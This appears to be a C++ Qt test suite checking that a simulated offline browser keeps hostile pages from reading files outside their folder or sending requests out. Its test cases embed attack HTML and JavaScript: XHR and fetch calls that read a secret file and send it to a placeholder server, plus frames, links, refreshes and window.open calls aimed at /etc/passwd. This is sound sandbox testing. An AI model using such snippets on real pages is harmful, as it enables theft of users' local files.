// Hostile pages placed in the pages folder, as a careless or malicious bank
// author could: whatever they try, nothing outside the folder is read and no
// request leaves the program. A throw-away web server on 127.0.0.1 counts
// what reaches it; a secret file beside the pages folder and the system's
// password file stand for what must stay unread.
#include "browsim/FrmIE.h"
#include "browsim/Navigation.h"
#include "browsim/tests/BrowserFixture.h"
#include "testing/LocalWebServer.h"

#include <QClipboard>
#include <QDir>
#include <QWebEngineFindTextResult>
#include <QWebEngineProfile>
#include <QWebEngineSettings>

using namespace browsim;
using browsim_test::Browser;
using browsim_test::LoadTimeoutMs;

namespace {
// Text written into the secret file beside the pages folder; seeing it on screen, in the caption
// or on the clipboard means the file was read.
const char *const Secret = "QCZX-SECRET-7431";
// The opening of the root line of a Unix password file, which shows up only if /etc/passwd was
// read.
const char *const PasswdMark = "root:x:";
// How long a hostile page gets to reach out or show what it read.
constexpr int GraceMs = 1200;

// Picks the extra check tryIt makes after loading and clicking; the checks that nothing was read
// and no request left follow for every outcome.
enum class Outcome {
    // Nothing is said: a part of the page is not loaded, or the engine
    // itself refuses (a page made of a data address).
    NothingLoaded,
    // A navigation of the page itself: it stays and the status line says so.
    PageStays,
    // A download is refused before any dialog.
    NoDownload,
};

// One hostile page. The html is written as hostile.htm once its placeholders are filled, click
// names an element id or is null, and outcome picks the check made before the common ones.
struct HostileCase
{
    std::string name;
    // %SERVER% the server's folder address, %SECRET% and %PICTURE% files
    // beside the pages folder.
    const char *html;
    // The element the student clicks once the page is shown, if any.
    const char *click;
    Outcome outcome;
};

// Joins the Browser window fixture with a HostileCase parameter, so each page runs twice: with
// page scripts off and with them on.
class HostilePages : public Browser, public ::testing::WithParamInterface<HostileCase>
{
protected:
    void SetUp() override
    {
        // Browser's own setup runs first; the folder, window and dialog members used here come
        // from it.
        Browser::SetUp();
        // Without a listening server a request count of zero would prove nothing, so the case
        // stops if listening fails.
        ASSERT_TRUE(m_server.listen());
        // Both outside files go under answer/, beside the answer/web1 folder the hostile page
        // itself is written to.
        m_dir.write(u("answer/secret.txt"), QByteArray(Secret));
        // A real 40 by 30 picture, so a page that did load it would report a natural width of 40
        // rather than 0.
        m_dir.write(u("answer/secret.png"), browsim_test::pngBytes(QSize(40, 30)));
    }

    QString hostileHtml(const char *html) const
    {
        // %SERVER% becomes the server's folder address, and %SECRET% and %PICTURE% become file:
        // URLs of the two outside files, so the page names them by absolute address.
        return u(html)
            .replace(u("%SERVER%"), m_server.folderAddress())
            .replace(u("%SECRET%"), QUrl::fromLocalFile(m_dir.file(u("answer/secret.txt"))).toString())
            .replace(u("%PICTURE%"), QUrl::fromLocalFile(m_dir.file(u("answer/secret.png"))).toString());
    }

    // Whether the text is anywhere on show, frames included.
    int matchesOnShow(const char *text)
    {
        // findText answers through a callback, so the count is waited for; -1 comes back if it
        // never arrives, which fails any caller expecting 0.
        std::optional<int> matches;
        m_window->view()->page()->findText(
            u(text), {}, [&matches](const QWebEngineFindTextResult &result) { matches = result.numberOfMatches(); });
        EXPECT_TRUE(QTest::qWaitFor([&] { return matches.has_value(); }, LoadTimeoutMs));
        // An empty search removes the highlight of the search above so it does not carry into
        // later checks.
        m_window->view()->page()->findText(QString());
        return matches.value_or(-1);
    }

    QVariant inOurWorld(const QString &script)
    {
        QVariant answer;
        bool done = false;
        // The script runs in ApplicationWorld, apart from the page's own scripts, and is waited
        // for. The answer stays an invalid QVariant if no result arrives.
        m_window->view()->page()->runJavaScript(script, QWebEngineScript::ApplicationWorld,
                                                [&](const QVariant &result) {
                                                    answer = result;
                                                    done = true;
                                                });
        EXPECT_TRUE(QTest::qWaitFor([&] { return done; }, LoadTimeoutMs));
        return answer;
    }

    void tryIt(bool pageScriptsOn)
    {
        const HostileCase &c = GetParam();
        // The page is written afresh for each case with its placeholders filled in.
        m_dir.write(u("answer/web1/hostile.htm"), platform::text::encode(hostileHtml(c.html)));
        // Any save dialog that did appear would pick got.txt in the answer folder, so a download
        // that got through leaves that file for the NoDownload check.
        m_dialogs.answers = {{m_answer + u("/got.txt"), 1}};
        start();
        // The guard must hold even where the pages' scripts run.
        m_window->profile()->settings()->setAttribute(QWebEngineSettings::JavascriptEnabled, pageScriptsOn);
        const QUrl hostile = QUrl::fromLocalFile(m_pages + u("/hostile.htm"));
        settle([&] { m_window->view()->load(hostile); });
        // The spy is made after the load, so only downloads started by the click are counted.
        QSignalSpy downloads(m_window.get(), &FrmIE::downloadEnded);
        if (c.click)
            clickInPage(c.click);

        switch (c.outcome) {
        case Outcome::PageStays:
            // A refused navigation must leave RefusedPageStatus in status5; on failure the text it
            // held instead is printed.
            EXPECT_TRUE(waitFor([&] { return status5()->text() == u(RefusedPageStatus); }))
                << status5()->text().toStdString();
            break;
        case Outcome::NoDownload:
            // Waits until a download ended or a dialog was asked for, then requires that no dialog
            // was asked and no file was saved.
            EXPECT_TRUE(waitFor([&] { return !downloads.isEmpty() || !m_dialogs.requests.isEmpty(); }));
            EXPECT_TRUE(m_dialogs.requests.isEmpty());
            EXPECT_FALSE(QFileInfo::exists(m_answer + u("/got.txt")));
            break;
        // Blocked parts and data-address pages give no signal to wait for, so only the common
        // checks below apply.
        case Outcome::NothingLoaded:
            break;
        }
        // Time for anything to reach out or show up.
        EXPECT_FALSE(QTest::qWaitFor([&] { return m_server.requests() > 0; }, GraceMs));
        // On failure the first path the server received shows which request got out.
        EXPECT_EQ(m_server.requests(), 0) << m_server.paths().value(0).toStdString();

        // The fragment is dropped because the onclick link's href="#" adds one to the address
        // while the page stays.
        EXPECT_EQ(m_window->view()->url().adjusted(QUrl::RemoveFragment), hostile);
        EXPECT_EQ(matchesOnShow(Secret), 0);
        EXPECT_EQ(matchesOnShow(PasswdMark), 0);
        EXPECT_FALSE(m_window->windowTitle().contains(u(Secret)));
        EXPECT_FALSE(m_window->windowTitle().contains(u(PasswdMark)));
        // The picture's natural width is read from outside the page's scripts; it is 0 when there
        // is no pic element or its source did not load.
        EXPECT_EQ(inOurWorld(u("(function () { var p = document.getElementById('pic');"
                               " return p ? p.naturalWidth : 0; })()"))
                      .toInt(),
                  0);
        // The clipboard is set to a known text, and Copy must change it before its content is
        // checked for the two marks; each page's line of text makes a change possible.
        QGuiApplication::clipboard()->setText(u("before"));
        action("mnuEditCopy")->trigger();
        EXPECT_TRUE(waitFor([] { return QGuiApplication::clipboard()->text() != u("before"); }));
        EXPECT_FALSE(QGuiApplication::clipboard()->text().contains(u(Secret)));
        EXPECT_FALSE(QGuiApplication::clipboard()->text().contains(u(PasswdMark)));
    }

    // Counts each request it receives and keeps its path for the failure message.
    LocalWebServer m_server;
};
} // namespace

TEST_P(HostilePages, ReadNothingOutsideAndReachNoOne)
{
    // With page scripts off, only the engine's own loads of frames, pictures, styles, links,
    // refreshes and forms are left to try.
    tryIt(false);
}

TEST_P(HostilePages, HoldEvenWithThePagesScriptsOn)
{
    tryIt(true);
}

// Each page carries a line of text, so Copy always has something to copy.
INSTANTIATE_TEST_SUITE_P(
    Pages, HostilePages,
    ::testing::Values(
        HostileCase{"xhrOfAFileOutside",
                    "<html><body><p>xhr</p><script>"
                    "var r = new XMLHttpRequest(); var t = '';"
                    "try { r.open('GET', '%SECRET%', false); r.send(); t = r.responseText; } catch (e) {}"
                    "document.title = t; document.body.appendChild(document.createTextNode(t));"
                    "try { var s = new XMLHttpRequest(); s.open('GET', '%SERVER%x?d=' + t, false); s.send(); }"
                    " catch (e) {}"
                    "window.open('%SERVER%o?d=' + t);"
                    "</script></body></html>",
                    nullptr, Outcome::NothingLoaded},
        HostileCase{"fetchOfAFileOutside",
                    "<html><body><p>fetch</p><script>"
                    "fetch('%SERVER%direct').catch(function () {});"
                    "fetch('%SECRET%').then(function (r) { return r.text(); }).then(function (t) {"
                    " document.body.appendChild(document.createTextNode(t)); return fetch('%SERVER%f?d=' + t);"
                    "}).catch(function () {});"
                    "</script></body></html>",
                    nullptr, Outcome::NothingLoaded},
        HostileCase{"frameOfAFileOutside", "<html><body><p>frame</p><iframe src=\"%SECRET%\"></iframe></body></html>",
                    nullptr, Outcome::NothingLoaded},
        HostileCase{"frameOfThePasswordFile",
                    "<html><body><p>frame</p><iframe src=\"file:///etc/passwd\"></iframe></body></html>", nullptr,
                    Outcome::NothingLoaded},
        HostileCase{"frameOfTheServer", "<html><body><p>frame</p><iframe src=\"%SERVER%frame\"></iframe></body></html>",
                    nullptr, Outcome::NothingLoaded},
        HostileCase{"pictureOutside", "<html><body><p>picture</p><img id=\"pic\" src=\"%PICTURE%\"></body></html>",
                    nullptr, Outcome::NothingLoaded},
        HostileCase{"pictureFromTheServer",
                    "<html><body><p>picture</p><img id=\"pic\" src=\"%SERVER%pic.png\"></body></html>", nullptr,
                    Outcome::NothingLoaded},
        HostileCase{"styleFromTheServer",
                    "<html><head><link rel=\"stylesheet\" href=\"%SERVER%s.css\"></head><body><p>style</p></body>"
                    "</html>",
                    nullptr, Outcome::NothingLoaded},
        HostileCase{"windowOpenToTheServer",
                    "<html><body onload=\"window.open('%SERVER%w')\"><p>open</p></body></html>", nullptr,
                    Outcome::NothingLoaded},
        HostileCase{"windowOpenToThePasswordFile",
                    "<html><body onload=\"window.open('file:///etc/passwd')\"><p>open</p></body></html>", nullptr,
                    Outcome::NothingLoaded},
        HostileCase{"windowOpenOnAClick",
                    "<html><body><p><a id=\"go\" href=\"#\" onclick=\"window.open('%SERVER%c'); return false;\">"
                    "open</a></p></body></html>",
                    "go", Outcome::NothingLoaded},
        HostileCase{"linkToTheServer", "<html><body><p><a id=\"go\" href=\"%SERVER%l\">link</a></p></body></html>",
                    "go", Outcome::PageStays},
        HostileCase{"linkToThePasswordFile",
                    "<html><body><p><a id=\"go\" href=\"file:///etc/passwd\">link</a></p></body></html>", "go",
                    Outcome::PageStays},
        HostileCase{"newWindowLinkToTheServer",
                    "<html><body><p><a id=\"go\" target=\"_blank\" href=\"%SERVER%n\">link</a></p></body></html>", "go",
                    Outcome::PageStays},
        HostileCase{"newWindowLinkToThePasswordFile",
                    "<html><body><p><a id=\"go\" target=\"_blank\" href=\"file:///etc/passwd\">link</a></p></body>"
                    "</html>",
                    "go", Outcome::PageStays},
        HostileCase{"linkToADataPage",
                    "<html><body><p><a id=\"go\" href=\"data:text/html,<title>made</title>made\">link</a></p></body>"
                    "</html>",
                    "go", Outcome::NothingLoaded},
        HostileCase{"refreshToTheServer",
                    "<html><head><meta http-equiv=\"refresh\" content=\"0;url=%SERVER%m\"></head><body><p>refresh</p>"
                    "</body></html>",
                    nullptr, Outcome::PageStays},
        HostileCase{"refreshToThePasswordFile",
                    "<html><head><meta http-equiv=\"refresh\" content=\"0;url=file:///etc/passwd\"></head><body>"
                    "<p>refresh</p></body></html>",
                    nullptr, Outcome::PageStays},
        HostileCase{"formPostOut",
                    "<html><body><p>form</p><form method=\"post\" action=\"%SERVER%p\"><input name=\"d\" value=\"x\">"
                    "<input id=\"go\" type=\"submit\" value=\"send\"></form></body></html>",
                    "go", Outcome::PageStays},
        HostileCase{"downloadOfADataAddress",
                    "<html><body><p><a id=\"go\" download=\"got.txt\" href=\"data:text/plain,made\">save</a></p>"
                    "</body></html>",
                    "go", Outcome::NoDownload},
        // Where scripts run, the link saves a file the page made itself.
        HostileCase{"downloadOfAMadeUpFile",
                    "<html><body><p><a id=\"go\" download=\"got.txt\" href=\"data:text/plain,made\">save</a></p>"
                    "<script>document.getElementById('go').href = URL.createObjectURL(new Blob(['made']));</script>"
                    "</body></html>",
                    "go", Outcome::NoDownload}),
    CaseName());

// Save link target on a link out of the folder saves nothing and asks
// nothing.
TEST_F(Browser, SavingATargetOutsideThePagesIsRefused)
{
    start();
    // Downloads are started straight from the page with no click: the password file, a server
    // address on port 9 and the secret file beside the pages.
    QSignalSpy ended(m_window.get(), &FrmIE::downloadEnded);
    for (const char *address : {"file:///etc/passwd", "http://127.0.0.1:9/x"})
        m_window->view()->page()->download(QUrl(u(address)));
    const QUrl secret = QUrl::fromLocalFile(m_dir.write(u("answer/secret.txt"), QByteArray(Secret)));
    m_window->view()->page()->download(secret);
    // Waiting for all three ends makes sure each refusal was reported before the checks.
    EXPECT_TRUE(waitFor([&] { return ended.size() == 3; }));
    EXPECT_TRUE(m_dialogs.requests.isEmpty());
    for (const QList<QVariant> &end : ended)
        EXPECT_FALSE(end.first().toBool());
    EXPECT_EQ(status5()->text(), u(RefusedPageStatus));
}

// The offline pages themselves keep working: links, pictures and the
// context menu's saves (the window's other tests cover Save As).
TEST_F(Browser, ThePagesOwnPicturesAndLinksStillWork)
{
    start();
    // typeAndGo enters the site address that the fixture's offline pages answer to.
    typeAndGo(u("www.qczx.example.org"));
    QVariant width;
    // The result arrives through a callback, so it is waited for; a width of 12 shows the page's
    // own picture loaded.
    m_window->view()->page()->runJavaScript(u("document.getElementById('logo').naturalWidth"),
                                            QWebEngineScript::ApplicationWorld,
                                            [&width](const QVariant &result) { width = result; });
    ASSERT_TRUE(waitFor([&] { return width.isValid(); }));
    EXPECT_EQ(width.toInt(), 12);
    clickLink("news");
    EXPECT_EQ(shownPage(), u("news.htm"));
    // The status is the site address joined with the page name, the same rule addressAfterPage
    // follows.
    EXPECT_EQ(status5()->text(), u(browsim_test::Site) + u("news.htm"));
}
